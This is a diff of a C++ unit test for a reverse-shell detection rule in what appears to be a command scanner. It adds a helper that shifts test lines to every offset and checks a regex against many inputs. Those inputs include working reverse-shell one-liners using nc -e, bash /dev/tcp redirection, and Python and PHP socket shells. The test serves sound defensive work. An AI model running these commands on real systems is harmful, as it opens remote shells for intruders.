@@ -282,11 +282,49 @@ TEST(BuiltinRules, NestedShellPatternDoesNotGiveUpWithinItsSureLength) {
                     {"x"}, 1);
 }
 
+// Each line as it is and after every number of bytes from none to past two
+// blocks of sixteen, so that its words stand at each place of a block, across
+// the end of one and in the last bytes of the line.
+std::vector<std::string> at_every_place(const std::vector<std::string>& lines) {
+  std::vector<std::string> out;
+  for (const std::string& line : lines) {
+    for (std::size_t before = 0; before <= 34; ++before) out.push_back(std::string(before, 'y') + " " + line);
+    out.push_back(line);
+  }
+  return out;
+}
+
 // The reverse-shell rule asks its pattern of an ASCII line only where an
 // alternative can match: a network client piped to or from, or given an
 // option that runs a program; "sh -i >&"; "openssl s_client" after a pipe;
-// a /dev/tcp/ or /dev/udp/ path; and the rest of its words.
+// a /dev/tcp/ or /dev/udp/ path; and the rest of its words, wherever in the
+// line they stand.
 TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
+  std::vector<std::string> lines = {
+      "nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
+      "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x", "\xC3\xA9nc -e x",
+      "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
+      "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y'), "nc -zv db 5432",
+      "openssl s_client -connect h:443 </dev/null", "sh |\topenssl  s_client x", "sh|telnet h 1", "nc h\n-e sh",
+      "nc h;-e sh", "bash\t-i >&x", "sh -i2>&1", "x 2>&1 | nc h 1", "ls 2>&1 # " + std::string(600, 'z'),
+      "sh || nc h 1", "sh &| nc h 1", "nc h 1 || sh", "nc h ||/bin/sh", "nc h | tee x", "nc h |\t/bin/bash -i",
+      "sh || openssl s_client -connect h:443", "sh ||openssl s_client x", "sh | | openssl s_client x",
+      "sh 2>x |openssl  s_client x", "sh; | openssl s_client x", "sh >| openssl s_client x",
+      "sh -i | openssl s_client h # " + std::string(600, 'y'),
+      std::string(600, 'y') + " || openssl s_client -connect h:443 </dev/null",
+      // The interpreters' sockets, and a word's first byte or bytes ending the line.
+      "python -c 'import socket,os;s=socket.socket();os.dup2(s.fileno(),0)'",
+      "node -e 'net.connect(1,\"h\");/bin/sh'", "x createconnection /bin/sh", "/bin/sh x net.socket",
+      "php -r 'fsockopen(\"h\",1);/bin/sh -i'", "x | telnet", "x /d", "x s", "x n", "x nc", "x /", "x >",
+      // An interpreter's connection handed to a program other than sh.
+      "node -e 'net.connect(1);dup2'", "x createconnection pty.spawn", "cmd.exe net.connect(1)"};
+  // Each word the rule finds by a pair, and a pair without its word.
+  for (const std::string& line : at_every_place({"nc -e sh", "ncat -e sh", "sh | netcat h", "telnet h | sh",
+                                                 "x | telnet", "connection /bin/sh", "/dev/tcp/h/1", "/inet/tcp/0/h/1",
+                                                 "socat tcp:h:1 exec:sh", "sock /bin/sh", "net.connect dup2",
+                                                 "sh | openssl s_client", "sh -i >& x", "tel", "connec", "ln", "nn"})) {
+    lines.push_back(line);
+  }
   expect_as_pattern(
       "net.reverse-shell",
       "\\b(nc|ncat|netcat)\\b[^|;&\\n]*\\s(-[a-z]*e[a-z]*|--exec|--sh-exec)\\b|/dev/(tcp|udp)/|/inet[46]?/(tcp|udp)/|"
@@ -301,23 +339,7 @@ TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
       "net\\.socket|net\\.connect|createconnection)[^\\n]*(dup2|/bin/(ba|da|z|k)?sh\\b|pty\\.spawn|"
       "\\bsh\\s+-i\\b|cmd\\.exe)|"
       "(/bin/(ba|da|z|k)?sh\\b|cmd\\.exe)[^\\n]*(net\\.socket|net\\.connect|createconnection)",
-      {"nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
-       "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x", "\xC3\xA9nc -e x",
-       "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
-       "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y'), "nc -zv db 5432",
-       "openssl s_client -connect h:443 </dev/null", "sh |\topenssl  s_client x", "sh|telnet h 1", "nc h\n-e sh",
-       "nc h;-e sh", "bash\t-i >&x", "sh -i2>&1", "x 2>&1 | nc h 1", "ls 2>&1 # " + std::string(600, 'z'),
-       "sh || nc h 1", "sh &| nc h 1", "nc h 1 || sh", "nc h ||/bin/sh", "nc h | tee x", "nc h |\t/bin/bash -i",
-       "sh || openssl s_client -connect h:443", "sh ||openssl s_client x", "sh | | openssl s_client x",
-       "sh 2>x |openssl  s_client x", "sh; | openssl s_client x", "sh >| openssl s_client x",
-       "sh -i | openssl s_client h # " + std::string(600, 'y'),
-       std::string(600, 'y') + " || openssl s_client -connect h:443 </dev/null",
-       // The interpreters' sockets, and a word's first byte or bytes ending the line.
-       "python -c 'import socket,os;s=socket.socket();os.dup2(s.fileno(),0)'",
-       "node -e 'net.connect(1,\"h\");/bin/sh'", "x createconnection /bin/sh", "/bin/sh x net.socket",
-       "php -r 'fsockopen(\"h\",1);/bin/sh -i'", "x | telnet", "x /d", "x s", "x n", "x nc", "x /", "x >",
-       // An interpreter's connection handed to a program other than sh.
-       "node -e 'net.connect(1);dup2'", "x createconnection pty.spawn", "cmd.exe net.connect(1)"},
+      lines,
       {"nc", "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/", "/dev/udp", "sh", "ba", "-i", ">&",
        ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9", "telnet", "openssl s_client", "socat ", "tcp:", "exec:", "/inet/tcp/", "/inet6/udp/",
        "/bin/sh", "2", "-zv", "openssl", "s_client", "\t", "2>&1", "||", "tee", "/", "sock", "socket.socket", "net.",
